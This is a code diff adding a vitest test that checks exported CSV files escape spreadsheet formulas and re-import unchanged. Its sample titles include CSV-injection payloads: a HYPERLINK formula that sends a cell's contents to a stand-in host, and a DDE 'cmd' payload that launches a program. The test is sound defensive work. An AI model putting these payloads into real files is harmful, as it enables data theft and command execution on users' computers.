@@ -1,4 +1,5 @@
 import { expect, test } from 'vitest';
+import { agencyCsvs } from '../../../shared/exports/agency-csvs.ts';
 import type { AssetMetadata } from '../../../shared/records/asset.ts';
 import { applyRecord } from './apply-record.ts';
 import { type CsvImportConfig, defaultConfig, normalizeConfig } from './config.ts';
@@ -51,6 +52,17 @@ test.each([
   ['a,b\n"1,2\n', 'The CSV contains an unclosed quoted field.'],
   ['a,b\n\n , \n', 'The CSV needs a header row and at least one data row.'],
 ])('%j is refused', (text, message) => expect(() => parseCsv(text)).toThrow(message));
+
+test('a spreadsheet finds no formula in an exported file, and importing it gives the same words', () => {
+  const formulas = ['=HYPERLINK("http://x.example/?"&A2)', "@SUM(1)*cmd|'/C calc'!A0", '+1+1', ' =1', "'=1", "'+5"];
+  const plain = ['-1+1', '+1.5', '12', "'sea'", 'a=b', '5 + 5'];
+  for (const title of [...formulas, ...plain]) {
+    const [{ content = '' } = {}] = agencyCsvs('Pond5', [{ name: 'a.jpg', metadata: { title } }]).files;
+    const shown = title.replaceAll('"', '""');
+    expect(content).toContain(formulas.includes(title) ? `,"'${shown}",` : `,"${shown}",`);
+    expect(parseCsv(content).rows[1]?.[1]).toBe(title);
+  }
+});
 
 test('files from Excel keep their accented letters', () => {
   const windows = Uint8Array.of(0x4b, 0xfc, 0x73, 0x74, 0x65);
